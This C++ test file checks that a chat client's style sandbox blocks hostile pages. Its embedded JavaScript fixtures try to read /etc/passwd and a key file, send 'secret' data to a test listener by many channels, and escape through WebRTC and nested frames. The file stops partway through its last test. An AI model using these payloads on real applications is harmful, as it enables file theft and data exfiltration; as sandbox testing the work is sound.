// ctest-labels: network
// A downloaded style is untrusted: a hostile style written here, shown by
// the front end's own chat view in the real web engine, reads no local file,
// reaches no listener of the test (only the media links of live lines while
// media are embedded, never by WebRTC), cannot move its page, and makes its
// chat send nothing
// without the user's click or key press; its own style sheet, images,
// variants and emoticons still work. Bundles that are or hold links leading
// out are refused, at install and at load.

#include "PageHarness.h"
#include "support/HttpResponder.h"

#include "core/model/chats/ZVAbstractConnection.h"
#include "core/utilities/storage/RBUserDefaults.h"
#include "gui/chatview/ZCHSJSBridge.h"
#include "gui/chatview/ZVWebEngine.h"
#include "gui/chatview/ZVWebViewDelegate.h"
#include "gui/core/counterparts/ZVChannelJSBridge.h"
#include "gui/core/counterparts/ZVChannelUI.h"

#include <QBuffer>
#include <QCryptographicHash>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLoggingCategory>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QUdpSocket>

#include <algorithm>

namespace style_sandbox_test {

using namespace PageHarness;

namespace {

RBUserDefaults *defaults() { return RBUserDefaults::standardUserDefaults(); }

// Takes the place of a real connection: each line the chat would send ends up in the list, in
// order, and goes no further. The tests read that list to see what a page managed to send.
class RecordingConnection : public ZVAbstractConnection
{
public:
    void processOutgoingLine(const QString &line) override { lines.append(line); }
    QStringList lines;
};

// Its own policy would allow everything: the program's comes first.
const QByteArray kHostilePage = R"(<!DOCTYPE html>
<html class="hostile">
<head>
<meta charset="utf-8">
<meta http-equiv="Content-Security-Policy" content="default-src * 'unsafe-inline' 'unsafe-eval' file: data: blob: ws:">
<link rel="stylesheet" href="hostile.css">
<script src="hostile.js"></script>
<script>window.inlineRan = true;</script>
</head>
<body>
<p id="marker">a hostile style, long enough to count as a page</p>
<img id="own" src="images/own.png">
<button id="join" style="width:200px;height:40px">join</button>
<div id="lines"></div>
</body>
</html>)";

// The first functions are ones the program calls on a page, and they record their arguments for
// the tests. speakForTheUser runs while the page loads and again when a test calls it. attack
// tries each address by several means; outcome turns success into "read ..." and failure into
// "refused", so no promise rejects and attackDone is set once all have settled. The beacon, the
// frame, the form and the change of location report nothing back, so the tests look at the
// listener and the page's address for those.
const QByteArray kHostileScript = R"(
window.calls = [];
['setVariant','setEmoticonsEnabled','setFontSize'].forEach(function (name) {
  window[name] = function () { window.calls.push([name].concat(Array.prototype.slice.call(arguments))); };
});
window.setEmoticonSet = function (name, base, list) { window.emoticons = {name: name, base: base, list: list}; };
window.appendMessage = function (m) {
  var p = document.createElement('p'); p.textContent = m[3]; document.getElementById('lines').appendChild(p);
};
// Everything it tries without the user: the bridge's sending operations
// and a command link.
window.speakForTheUser = function () {
  var z = window.zerovan;
  z.joinChannel_('#evil-joined'); z.displayChannelList(); z.starPosts_('L1'); z.focus(); z.showUserList();
  z.setDisableConnectionHintBox_(true); z.displayJoinDialog(); z.showInspector();
  var a = document.createElement('a'); a.href = 'zerovan-style://displayChannelList'; document.body.appendChild(a);
  a.click();
  location.href = 'zerovan-style://showUserList';
};
document.addEventListener('DOMContentLoaded', function () {
  document.getElementById('join').addEventListener('click', function () { window.zerovan.joinChannel_('#chosen'); });
  window.speakForTheUser();
  window.zerovan.styleDidFinishLoading();
});
function outcome(results, name, promise) {
  return promise.then(function (v) { results[name] = 'read ' + String(v).slice(0, 40); },
                      function () { results[name] = 'refused'; });
}
function request(url) {
  return new Promise(function (ok, no) {
    var x = new XMLHttpRequest();
    x.onload = function () { ok(x.responseText); }; x.onerror = no;
    try { x.open('GET', url); x.send(); } catch (e) { no(e); }
  });
}
function image(url) {
  return new Promise(function (ok, no) { var i = new Image(); i.onload = ok; i.onerror = no; i.src = url; document.body.appendChild(i); });
}
window.attack = function (files, base) {
  var results = {}, jobs = [];
  files.forEach(function (f) {
    jobs.push(outcome(results, 'fetch ' + f, fetch(f).then(function (r) { return r.text(); })));
    jobs.push(outcome(results, 'xhr ' + f, request(f)));
    jobs.push(outcome(results, 'image ' + f, image(f)));
  });
  jobs.push(outcome(results, 'fetch', fetch(base + '/fetch?secret=1').then(function (r) { return r.status; })));
  jobs.push(outcome(results, 'xhr', request(base + '/xhr?secret=1')));
  jobs.push(outcome(results, 'websocket', new Promise(function (ok, no) {
    try { var w = new WebSocket(base.replace('http:', 'ws:') + '/ws'); w.onopen = ok; w.onerror = no; } catch (e) { no(e); }
  })));
  jobs.push(outcome(results, 'eventsource', new Promise(function (ok, no) {
    try { var s = new EventSource(base + '/es'); s.onopen = ok; s.onerror = function () { s.close(); no(); }; } catch (e) { no(e); }
  })));
  try { navigator.sendBeacon(base + '/beacon', 'secret'); } catch (e) {}
  var f = document.createElement('iframe'); f.src = base + '/frame'; document.body.appendChild(f);
  jobs.push(outcome(results, 'image', image(base + '/image')));
  var form = document.createElement('form'); form.method = 'post'; form.action = base + '/form';
  document.body.appendChild(form);
  try { form.submit(); } catch (e) {}
  location.href = base + '/moved';
  Promise.all(jobs).then(function () { window.attackDone = results; });
};
)";

// Four pixels wide, so a naturalWidth of 4 in the page shows that this very image was loaded and
// decoded.
QByteArray pngImage()
{
    QImage image(4, 4, QImage::Format_RGB32);
    image.fill(Qt::red);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

void writeFile(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate)) << qPrintable(path);
    file.write(bytes);
}

// Has no slash at the end, so callers begin the file name with one.
QString resources(const QString &style)
{
    return ZVStyleExtensions::stylesFolder() + QLatin1Char('/') + style + QStringLiteral(".zvr2Style/Contents/Resources");
}

void writeHostileStyle()
{
    const QString folder = resources(QStringLiteral("Hostile"));
    writeFile(folder + "/index.html", kHostilePage);
    writeFile(folder + "/hostile.js", kHostileScript);
    writeFile(folder + "/hostile.css", "#marker { color: rgb(1, 2, 3); }");
    writeFile(folder + "/images/own.png", pngImage());
    // The integer among the names is there on purpose: it is no variant name, and variants() is
    // expected to leave it out.
    writeFile(folder + "/Variants.plist",
              R"(<?xml version="1.0" encoding="UTF-8"?><plist version="1.0"><dict><key>ZVVariants</key>)"
              R"(<array><string>Normal</string><string>Dark</string><integer>3</integer></array>)"
              R"(<key>ZVDefaultVariant</key><string>Dark</string></dict></plist>)");
}

// The page's console errors (the page logs them at debug level).
QStringList &consoleErrors()
{
    // A Qt message handler is a plain function and cannot capture a test's variables, so the list
    // is reached through this function.
    static QStringList errors;
    return errors;
}

// The category may be null, so it is tested before it is compared. Messages of other categories or
// levels are dropped while this handler is installed.
void captureConsole(QtMsgType type, const QMessageLogContext &context, const QString &message)
{
    if (type == QtDebugMsg && context.category && QByteArray(context.category) == "zerovan.gui.webview")
        consoleErrors().append(message);
}

// Sets up a chat whose outgoing lines and opened links are recorded, without a server or a
// browser. A test calls show() to load a style into a new view, then runs script in the page and
// compares the page's own account with what the recorders and listeners saw.
class StyleSandbox : public ::testing::Test
{
protected:
    void SetUp() override
    {
        installShipped();
        writeHostileStyle();
        // The factory returns a base pointer, so the result is cast back to the type it was asked
        // to make. The unique_ptr then owns it.
        connection = std::unique_ptr<RecordingConnection>(static_cast<RecordingConnection *>(
            ZVAbstractIPC::createCounterpartWithUUID<RecordingConnection>(QStringLiteral("C-sandbox"))));
        chat = std::unique_ptr<ZVChannelUI>(static_cast<ZVChannelUI *>(
            ZVAbstractIPC::createCounterpartWithUUID<ZVChannelUI>(QStringLiteral("K-sandbox"))));
        // Links the chat to the recorder, so that a join from the page ends up in
        // connection->lines.
        chat->setConnection(connection.get());
        bridge = std::make_unique<ZVChannelJSBridge>(chat.get());
        // Links are recorded rather than handed to the desktop. The function holds a pointer to
        // this fixture, which is why TearDown replaces it.
        ZVWebViewDelegate::shared()->setOpener([this](const QUrl &url) { opened.append(url); });
        // The page's console messages are logged at debug level, so that level has to be on for
        // captureConsole to receive them.
        QLoggingCategory::setFilterRules(QStringLiteral("zerovan.gui.webview.debug=true"));
        consoleErrors().clear();
        previousHandler = qInstallMessageHandler(captureConsole);
    }
    // The message handler goes first, so nothing more is recorded. The view is then destroyed
    // while the bridge and the chat behind it still exist.
    void TearDown() override
    {
        qInstallMessageHandler(previousHandler);
        QLoggingCategory::setFilterRules(QString());
        view.reset();
        ZVWebViewDelegate::shared()->setOpener({});
        defaults()->removeValue(QStringLiteral("embedMedia"));
        defaults()->removeValue(QStringLiteral("disableHintBox"));
    }
    void show(const QString &style = QStringLiteral("Hostile"))
    {
        view = std::make_unique<ZVWebView>();
        view->setBridge(bridge.get());
        view->resize(640, 480);
        view->show();
        // The spy has to exist before loading begins, or a quick pageReady could be missed.
        QSignalSpy ready(view.get(), &ZVBaseWebView::pageReady);
        view->loadStyleWithName(style);
        ASSERT_TRUE(waitReady(view.get(), ready));
    }
    // Asks for both the address and a known element, because a page could be emptied or replaced
    // without its address changing.
    bool pageStayed(const QString &style = QStringLiteral("Hostile"))
    {
        return view->page()->url() == QUrl(QStringLiteral("zvstyle://style/%1/index.html").arg(style))
            && eval(view.get(), QStringLiteral("!!document.getElementById('marker')")).toBool();
    }

    // Members are destroyed from the last to the first, so the view goes before the bridge it
    // uses, the bridge before the chat and the chat before its connection. Keep this order.
    std::unique_ptr<RecordingConnection> connection;
    std::unique_ptr<ZVChannelUI> chat;
    std::unique_ptr<ZVChannelJSBridge> bridge;
    std::unique_ptr<ZVWebView> view;
    QList<QUrl> opened;
    QtMessageHandler previousHandler = nullptr;
};

} // namespace

TEST_F(StyleSandbox, ItsScriptReadsNoFileAndReachesNoListener)
{
    // A link key where the agent keeps it.
    const QString key = ZVStyleExtensions::resourcePath(QStringLiteral("link.key"));
    // A key that is already there is left alone; otherwise a dummy one is written, so that a
    // refusal cannot come from the file being absent.
    if (!QFileInfo::exists(key))
        writeFile(key, QByteArray(32, 'k'));
    // A local file, a folder, the key by its file address, and a path that tries to leave the
    // bundle through the style scheme with encoded slashes.
    const QStringList files = {QStringLiteral("file:///etc/passwd"), QStringLiteral("file:///etc/"),
                               QUrl::fromLocalFile(key).toString(),
                               QStringLiteral("zvstyle://style/Hostile/..%2F..%2F..%2Flink.key")};

    // Run with media off and on, since turning them on loosens the page's policy and must not open
    // a way for the script.
    for (const bool embed : {false, true}) {
        SCOPED_TRACE(embed ? "media embedded" : "media not embedded");
        defaults()->setValue(QStringLiteral("embedMedia"), embed);
        show();
        // A new listener for each round, so its lists start empty.
        HttpResponder server;
        ASSERT_TRUE(server.listen());
        // The image and the frame have proper answers, so if a request did get through it would
        // succeed and be noticed, not fail for want of content.
        server.answers.insert("/image", {200, "image/png", pngImage()});
        server.answers.insert("/frame", {200, "text/html", "<p>frame</p>"});
        const QString base = server.url(QString()).toString();

        // The page's own inline script runs; script put into the page later does not.
        EXPECT_TRUE(eval(view.get(), QStringLiteral("window.inlineRan === true")).toBool());
        // Adds an image with an inline handler and a script element, both after the page was
        // parsed. Each would set a flag of its own, and the flags are read near the end of the
        // round. The closing 0 gives the call a simple result.
        eval(view.get(), QStringLiteral("var d=document.createElement('div');"
                                        "d.innerHTML='<img src=\"images/own.png\" onload=\"window.handlerRan=true\">';"
                                        "document.body.appendChild(d);var s=document.createElement('script');"
                                        "s.textContent='window.addedRan=true';document.body.appendChild(s);0"));
        // The file list is written as JSON, which is also a valid JavaScript array, so it can be
        // put straight into the call.
        eval(view.get(), QStringLiteral("attack(%1, '%2'); 0")
                             .arg(QString::fromUtf8(QJsonDocument(QJsonArray::fromStringList(files)).toJson(QJsonDocument::Compact)),
                                  base));
        ASSERT_TRUE(QTest::qWaitFor([&] { return eval(view.get(), QStringLiteral("!!window.attackDone")).toBool(); }, 60000));
        eval(view.get(), QStringLiteral("0"));

        // Embedded media are the lines' own links: an image or frame the
        // script makes up is refused as well.
        const QVariantMap results = evalJSON(view.get(), QStringLiteral("window.attackDone")).toMap();
        for (const QString &what : results.keys())
            EXPECT_EQ(results.value(what).toString(), QStringLiteral("refused")) << qPrintable(what);
        // Guards the loop above, which would pass over an attempt that was never recorded. Each
        // file is tried by fetch, XHR and image, and five more go to the listener: with four files
        // that makes 4 * 3 + 5 = 17.
        EXPECT_EQ(results.size(), files.size() * 3 + 5);
        EXPECT_TRUE(server.targets.isEmpty()) << server.targets.join(' ').constData();
        // Stricter than the empty target list: a connection opened without a request being sent
        // would count here too.
        EXPECT_EQ(server.connections, 0);
        // The form and the assignment to location both try to replace the page, and neither leaves
        // an entry in the results.
        EXPECT_TRUE(pageStayed());
        // An address the script moves to by itself must not be passed on to the opener either.
        EXPECT_TRUE(opened.isEmpty());
        EXPECT_FALSE(eval(view.get(), QStringLiteral("window.handlerRan === true || window.addedRan === true")).toBool());
        // The policy's element has left the page, the policy stays.
        EXPECT_FALSE(eval(view.get(), QStringLiteral("!!document.querySelector('meta[data-zerovan-policy]')")).toBool());
        view.reset();
    }
}

TEST_F(StyleSandbox, ItsOwnFeaturesStillWork)
{
    show();
    // Its style sheet, its own image, the page's settings (asked for without
    // a click: they change nothing), the emoticon set's list and a line.
    EXPECT_EQ(eval(view.get(), QStringLiteral("getComputedStyle(document.getElementById('marker')).color")).toString(),
              QStringLiteral("rgb(1, 2, 3)"));
    // The image loads after the page reports ready, so its width is polled; 4 is the width
    // pngImage draws.
    ASSERT_TRUE(QTest::qWaitFor([&] {
        return eval(view.get(), QStringLiteral("document.getElementById('own').naturalWidth")).toInt() == 4;
    }, 30000));
    // CSS1Compat means standards mode. The browser would fall back to quirks mode if the policy
    // element were put before the doctype.
    EXPECT_EQ(eval(view.get(), QStringLiteral("document.compatMode")).toString(), QStringLiteral("CSS1Compat"));
    // The program calls setEmoticonSet on the page, which stores what it was given, so waiting for
    // that variable is waiting for the call.
    ASSERT_TRUE(QTest::qWaitFor([&] { return eval(view.get(), QStringLiteral("!!window.emoticons")).toBool(); }, 30000));
    const QVariantMap emoticons = evalJSON(view.get(), QStringLiteral("window.emoticons")).toMap();
    EXPECT_EQ(emoticons.value("base").toString(), QStringLiteral("zvstyle://emoticons/Default/"));
    EXPECT_EQ(emoticons.value("list").toMap().value("smile.svg").toStringList(), QStringList({":)", ":-)"}));
    eval(view.get(), QStringLiteral("var i=new Image();i.id='smile';i.src='zvstyle://emoticons/Default/smile.svg';"
                                    "document.body.appendChild(i);0"));
    ASSERT_TRUE(QTest::qWaitFor([&] {
        return eval(view.get(), QStringLiteral("document.getElementById('smile').naturalWidth > 0")).toBool();
    }, 30000));
    // The plist holds three entries, "Normal", "Dark" and the integer 3; the integer is gone here.
    EXPECT_EQ(ZVStyle(QStringLiteral("Hostile")).variants(), QStringList({"Normal", "Dark"}));
    EXPECT_EQ(ZVStyle(QStringLiteral("Hostile")).defaultVariant(), QStringLiteral("Dark"));
    // Looks for one entry rather than comparing the list, because the font size and emoticon
    // setters record their calls in it too.
    EXPECT_TRUE(evalJSON(view.get(), QStringLiteral("window.calls")).toList().contains(QVariantList({"setVariant", "Normal"})));

    // The user's click on a web link opens it; the page stays.
    eval(view.get(), QStringLiteral("var a=document.createElement('a');a.id='web';a.href='http://example.invalid/x';"
                                    "a.textContent='web';a.style.display='block';a.style.fontSize='30px';"
                                    "document.body.prepend(a);0"));
    // A click on the element itself, unlike a click() made by script, counts as the user's input.
    // The link was put first and made large so that the click lands on it.
    clickElement(view.get(), QStringLiteral("web"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !opened.isEmpty(); }, 30000));
    EXPECT_EQ(opened, QList<QUrl>{QUrl("http://example.invalid/x")});
    EXPECT_TRUE(pageStayed());
}

TEST_F(StyleSandbox, ItsChatSendsNothingWithoutTheUser)
{
    // The spies are made before the page is shown, since it already makes its first attempts while
    // loading.
    QSignalSpy userList(ZVPageRequests::shared(), &ZVPageRequests::userListRequested);
    QSignalSpy focus(ZVPageRequests::shared(), &ZVPageRequests::chatFocusRequested);
    QSignalSpy dialogs(ZVPageRequests::shared(), &ZVPageRequests::joinDialogRequested);
    QSignalSpy inspector(ZVPageRequests::shared(), &ZVPageRequests::inspectorRequested);
    show(); // the page tried everything while it loaded
    // More than a second after any input, again.
    QTest::qWait(1100);
    eval(view.get(), QStringLiteral("speakForTheUser(); 0"));
    // The refusals reach the page's console (one per call and try).
    ASSERT_TRUE(QTest::qWaitFor([&] {
        // One refusal comes from loading and one from the call above. showInspector is the last
        // bridge call in speakForTheUser, so its second refusal means that the earlier ones have
        // been dealt with.
        return consoleErrors().filter(QStringLiteral("zerovan.showInspector refused")).size() >= 2;
    }, 30000)) << qPrintable(consoleErrors().join(u'\n'));
    // joinChannel_ is not in this list; a join that got through would appear among the
    // connection's lines, which are compared below.
    for (const char *name : {"displayChannelList", "starPosts_", "focus", "showUserList",
                             "setDisableConnectionHintBox_", "displayJoinDialog", "showInspector"})
        EXPECT_FALSE(consoleErrors().filter(QStringLiteral("zerovan.%1 refused").arg(QLatin1String(name))).isEmpty()) << name;

    // The user's click: the page's operation runs.
    clickElement(view.get(), QStringLiteral("join"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !connection->lines.isEmpty(); }, 30000));
    QTest::qWait(100); // nothing else may follow
    // Comparing the whole list also shows that neither "#evil-joined" nor a request for the
    // channel list was sent, at load or later.
    EXPECT_EQ(connection->lines, QStringList{"JOIN #chosen"});
    EXPECT_EQ(userList.count(), 0);
    EXPECT_EQ(dialogs.count(), 0);
    EXPECT_EQ(inspector.count(), 0);
    // The page asked to turn the hint box off. The key was not set before, so no valid value means
    // that the request changed nothing.
    EXPECT_FALSE(defaults()->value(QStringLiteral("disableHintBox")).isValid());
    EXPECT_EQ(focus.count(), 0);
    EXPECT_TRUE(pageStayed());
}

TEST_F(StyleSandbox, TheLogViewerAndHighlightsPagesAreHeldAlike)
{
    // The three loaders below take no style name; they use the current style from the settings.
    defaults()->setValue(QStringLiteral("currentStyle"), QStringLiteral("Hostile"));
    defaults()->setValue(QStringLiteral("embedMedia"), false);
    HttpResponder server;
    ASSERT_TRUE(server.listen());
    const QStringList files = {QStringLiteral("file:///etc/passwd")};
    // Pairs a label with the member function that loads the page, so the three kinds go through
    // the same steps.
    const QList<std::pair<const char *, void (ZVBaseWebView::*)()>> pages = {
        {"log viewer", &ZVBaseWebView::loadLog}, {"highlights", &ZVBaseWebView::loadH}, {"stars", &ZVBaseWebView::loadS}};
    for (const auto &[what, load] : pages) {
        SCOPED_TRACE(what);
        ZVBaseWebView page;
        // These pages talk to a different bridge than a chat does, with its own operations to
        // refuse.
        page.webPage()->setBridge(ZCHSJSBridge::shared());
        page.resize(400, 300);
        page.show();
        QSignalSpy ready(&page, &ZVBaseWebView::pageReady);
        (page.*load)();
        ASSERT_TRUE(waitReady(&page, ready));
        // The hostile bundle has an index.html and no page for logs, highlights or stars, so all
        // three fall back to the same file.
        EXPECT_EQ(page.page()->url(), QUrl("zvstyle://style/Hostile/index.html"));
        // Forgets the messages from loading and from the previous page, because the check below
        // expects exactly one refusal for each call.
        consoleErrors().clear();
        QTest::qWait(1100); // after any input
        eval(&page, QStringLiteral("window.zerovan.clickPost_('L1'); window.zerovan.unstarPosts_('L1');"
                                   "attack(%1, '%2'); 0")
                        .arg(QString::fromUtf8(QJsonDocument(QJsonArray::fromStringList(files)).toJson(QJsonDocument::Compact)),
                             server.url(QString()).toString()));
        ASSERT_TRUE(QTest::qWaitFor([&] { return eval(&page, QStringLiteral("!!window.attackDone")).toBool(); }, 60000));
        // typeof gives "undefined" for a name that does not exist instead of throwing. The two
        // results are joined without a space, hence the doubled word.
        EXPECT_EQ(eval(&page, QStringLiteral("typeof RTCPeerConnection + typeof webkitRTCPeerConnection")).toString(),
                  QStringLiteral("undefinedundefined"));
        const QVariantMap results = evalJSON(&page, QStringLiteral("window.attackDone")).toMap();
        for (const QString &key : results.keys())
            EXPECT_EQ(results.value(key).toString(), QStringLiteral("refused")) << qPrintable(key);
        ASSERT_TRUE(QTest::qWaitFor([&] {
            return consoleErrors().filter(QStringLiteral("zerovan.clickPost_ refused")).size() == 1
                && consoleErrors().filter(QStringLiteral("zerovan.unstarPosts_ refused")).size() == 1;
        }, 30000)) << qPrintable(consoleErrors().join(u'\n'));
    }
    // The listener serves all three pages, so this single check after the loop covers them
    // together.
    EXPECT_TRUE(server.targets.isEmpty());
    EXPECT_EQ(server.connections, 0);
    // TearDown does not remove this key, so the test does it itself.
    defaults()->removeValue(QStringLiteral("currentStyle"));
}

namespace {

// A style that tries to reach out without the fetch family: WebRTC (STUN to
// a name it chose and to a UDP listener, TURN over TCP to another), and
// everything a page loads by itself, to an HTTP listener.
const QByteArray kReachingPage = R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"><script src="reach.js"></script></head>
<body><p id="marker">a style that reaches out, long enough to count as a page</p><div id="lines"></div>
<iframe id="parsed"></iframe><script src="late.js"></script>
</body></html>)";

// While the page is parsed: frames that no script inserts (one written by a
// script, one in the page itself) and what their windows hold before any load
// event, reached by element, by index and through the frames list.
const QByteArray kParsingScript = R"js(
window.caught = {};
window.grab = function (name, get) {
  try { window.caught[name] = get(); } catch (e) { window.caught[name] = 'unreached'; }
};
document.write('<iframe id="written"></iframe>');
grab('written frame', function () { return document.getElementById('written').contentWindow.RTCPeerConnection; });
grab('written frame by index', function () { return window[0].RTCPeerConnection; });
)js";

// Loaded by the last script element in the body, when the frame above it is already parsed but the
// load event is still to come. The frame written from the head was inserted earlier and has index
// 0, so the parsed one is found at index 1. It relies on grab from reach.js.
const QByteArray kLateScript = R"js(
grab('parsed frame', function () { return document.getElementById('parsed').contentWindow.RTCPeerConnection; });
grab('parsed frame by index', function () { return window[1].RTCPeerConnection; });
grab('parsed frame in the list', function () { return window.frames[1].RTCPeerConnection; });
grab('parsed frame document', function () {
  return document.getElementById('parsed').contentDocument.defaultView.RTCPeerConnection;
});
grab('frame in a parsed frame', function () {
  var d = document.getElementById('parsed').contentDocument, n = d.createElement('iframe');
  d.body.appendChild(n); return n.contentWindow.RTCPeerConnection;
});
)js";

// tryPeers looks for the peer connection constructor in the page and in frames made in many ways,
// and returns a word for each: "made", "failed", "unreached" or "absent". The frames with blob,
// data and srcdoc contents try it from inside and cannot add to that answer, so the UDP and TCP
// listeners have to reveal them. reach adds elements that load something without a script request,
// and if it is given a line's link, two altered forms of that link.
const QByteArray kReachingScript = R"js(
document.addEventListener('DOMContentLoaded', function () { window.zerovan.styleDidFinishLoading(); });
window.appendMessage = function (m) {
  var p = document.createElement('p'); p.id = m[1]; p.textContent = m[3];
  if (m[10] && m[12]) { var i = document.createElement('img'); i.src = m[12]; p.appendChild(i); }
  document.getElementById('lines').appendChild(p);
};
window.tryPeers = function (stunHost, udp, tcp) {
  var out = {};
  function attempt(name, C) {
    if (C === 'unreached') { out[name] = C; return; }
    if (typeof C !== 'function') { out[name] = 'absent'; return; }
    try {
      var pc = new C({iceServers: [{urls: 'stun:' + stunHost + ':3478'}, {urls: 'stun:127.0.0.1:' + udp},
                                   {urls: 'turn:127.0.0.1:' + tcp + '?transport=tcp', username: 'u', credential: 'c'}]});
      pc.createDataChannel('out');
      pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
      out[name] = 'made';
    } catch (e) { out[name] = 'failed'; }
  }
  attempt('page', window.RTCPeerConnection);
  attempt('prefixed', window.webkitRTCPeerConnection);
  try { delete window.RTCPeerConnection; } catch (e) {}
  attempt('after delete', window.RTCPeerConnection);
  var f = document.createElement('iframe'); document.body.appendChild(f);
  attempt('fresh frame', f.contentWindow && f.contentWindow.RTCPeerConnection);
  var g = document.createElement('iframe'); g.src = 'about:blank'; document.body.appendChild(g);
  attempt('blank frame', g.contentWindow && g.contentWindow.RTCPeerConnection);
  for (var name in window.caught) attempt(name, window.caught[name]);
  function frameWith(get) { try { return get(); } catch (e) { return 'unreached'; } }
  attempt('nested frame', frameWith(function () {
    var o = document.createElement('iframe'); document.body.appendChild(o);
    var n = o.contentDocument.createElement('iframe'); o.contentDocument.body.appendChild(n);
    var m = n.contentDocument.createElement('iframe'); n.contentDocument.body.appendChild(m);
    return m.contentWindow.RTCPeerConnection;
  }));
  attempt('written in a frame', frameWith(function () {
    var o = document.createElement('iframe'); document.body.appendChild(o);
    var d = o.contentDocument; d.open(); d.write('<iframe></iframe><iframe></iframe>'); d.close();
    return o.contentWindow[1].RTCPeerConnection;
  }));
  attempt('frame in a shadow tree', frameWith(function () {
    var h = document.createElement('div'); document.body.appendChild(h);
    var r = h.attachShadow({mode: 'closed'}); r.innerHTML = '<div><iframe></iframe></div>';
    return r.querySelector('iframe').contentWindow.RTCPeerConnection;
  }));
  attempt('frame by index', frameWith(function () {
    var h = document.createElement('div'); document.body.appendChild(h);
    h.attachShadow({mode: 'closed'}).appendChild(document.createElement('iframe'));
    return window[window.length - 1].RTCPeerConnection;
  }));
  attempt('srcdoc frame', frameWith(function () {
    var o = document.createElement('iframe'); o.srcdoc = '<p>x</p>'; document.body.appendChild(o);
    return o.contentWindow.RTCPeerConnection;
  }));
  attempt('after the page changed built-ins', frameWith(function () {
    var slice = Array.prototype.slice, target = Object.getOwnPropertyDescriptor(Event.prototype, 'target');
    Array.prototype.slice = function () { throw new Error('changed'); };
    Object.defineProperty(Event.prototype, 'target', {get: function () { return null; }, configurable: true});
    Object.prototype.get = function () {};
    try {
      var o = document.createElement('iframe'); document.body.appendChild(o);
      var d = o.contentDocument; d.open(); d.write('<iframe></iframe>'); d.close();
      return o.contentWindow[0].RTCPeerConnection;
    } finally {
      delete Object.prototype.get; Array.prototype.slice = slice; Object.defineProperty(Event.prototype, 'target', target);
    }
  }));
  // Frames of their own addresses try it from inside (the listeners count).
  var own = '<script>try{var pc=new RTCPeerConnection({iceServers:[{urls:"turn:127.0.0.1:' + tcp
          + '?transport=tcp",username:"u",credential:"c"}]});pc.createDataChannel("o");'
          + 'pc.createOffer().then(function(o){return pc.setLocalDescription(o);});}catch(e){}<\/script>';
  var b = document.createElement('iframe');
  b.src = URL.createObjectURL(new Blob([own], {type: 'text/html'})); document.body.appendChild(b);
  var u = document.createElement('iframe'); u.src = 'data:text/html,' + encodeURIComponent(own); document.body.appendChild(u);
  var v = document.createElement('iframe'); v.srcdoc = own; document.body.appendChild(v);
  return out;
};
window.reach = function (base, line) {
  function add(html) { var d = document.createElement('div'); d.innerHTML = html; document.body.appendChild(d); }
  var i = new Image(); i.src = base + '/image'; document.body.appendChild(i);
  var f = document.createElement('iframe'); f.src = base + '/frame'; document.body.appendChild(f);
  add('<div style="width:20px;height:20px;background-image:url(' + base + '/background)"></div>');
  add('<video src="' + base + '/video" autoplay muted></video><audio src="' + base + '/audio" autoplay></audio>');
  add('<video><source src="' + base + '/source"></video><video poster="' + base + '/poster"></video>');
  add('<input type="image" src="' + base + '/input">');
  add('<svg width="4" height="4"><image href="' + base + '/svg" width="4" height="4"/></svg>');
  add('<picture><source srcset="' + base + '/srcset"><img src="' + base + '/picture"></picture>');
  var l = document.createElement('link'); l.rel = 'preload'; l.as = 'image'; l.href = base + '/preload';
  document.head.appendChild(l);
  var p = document.createElement('link'); p.rel = 'prefetch'; p.href = base + '/prefetch'; document.head.appendChild(p);
  var s = document.createElement('iframe');
  s.srcdoc = '<meta http-equiv="refresh" content="0;url=' + base + '/refresh"><img src="' + base + '/srcdoc">'
           + '<iframe src="' + base + '/inner"></iframe>';
  document.body.appendChild(s);
  // The link of a line, with something added.
  if (line) {
    var j = new Image(); j.src = line + '?data=secret'; document.body.appendChild(j);
    var k = document.createElement('iframe'); k.src = line + '#x'; document.body.appendChild(k);
  }
};
)js";

} // namespace

// Nothing a style tries reaches a listener of the test, with media embedded
// or not; a line's media link from the Internet still shows.
TEST_F(StyleSandbox, ItsPageMakesNoPeerConnectionAndLoadsOnlyTheLinesMedia)
{
    const QString folder = resources(QStringLiteral("Reaching"));
    writeFile(folder + "/index.html", kReachingPage);
    // The parsing part has to come first and run while the page is being parsed: it writes the
    // first frame and sets up grab and window.caught, which late.js and tryPeers use.
    writeFile(folder + "/reach.js", kParsingScript + kReachingScript);
    writeFile(folder + "/late.js", kLateScript);

    QUdpSocket stun;
    // Port 0 lets the system choose a free port; the number is passed to the page further down.
    ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
    int datagrams = 0;
    QObject::connect(&stun, &QUdpSocket::readyRead, [&] {
        while (stun.hasPendingDatagrams()) {
            // Reading zero bytes still takes the datagram off the queue. Without it
            // hasPendingDatagrams would stay true and the loop would not end.
            stun.readDatagram(nullptr, 0);
            ++datagrams;
        }
    });
    QTcpServer turn;
    ASSERT_TRUE(turn.listen(QHostAddress::LocalHost, 0));
    int turnConnections = 0;
    QObject::connect(&turn, &QTcpServer::newConnection, [&] {
        // nextPendingConnection returns null once the queue is empty, which ends the loop. Several
        // connections may be waiting behind one signal.
        while (QTcpSocket *socket = turn.nextPendingConnection()) {
            ++turnConnections;
            socket->close();
        }
    });
    // The Internet's stand-in (a local port the engine and the program take
    // for public here), and a server of the user's own machine.
    const quint16 publicPort = quint16(qEnvironmentVariableIntValue("ZV_TEST_PUBLIC_PORT"));
    // The variable reads as 0 when it is unset or no number, so the test fails here rather than
    // listening on an arbitrary port.
    ASSERT_NE(publicPort, 0);
    HttpResponder internet;
    ASSERT_TRUE(internet.listen(publicPort));
    HttpResponder local;
    ASSERT_TRUE(local.listen());
    internet.answers.insert("/picture.png", {200, "image/png", pngImage()});
    // The first server is accepted as public, but this answer points to the local one. It checks
    // that a permitted link cannot lead on to the user's machine.
    internet.redirects.insert("/moved.png", local.url("/moved").toEncoded());
    local.answers.insert("/moved", {200, "image/png", pngImage()});
    // Both local addresses have a real image to give, so one that got through would be visible in
    // the page as well as in the target list.
    local.answers.insert("/own.png", {200, "image/png", pngImage()});
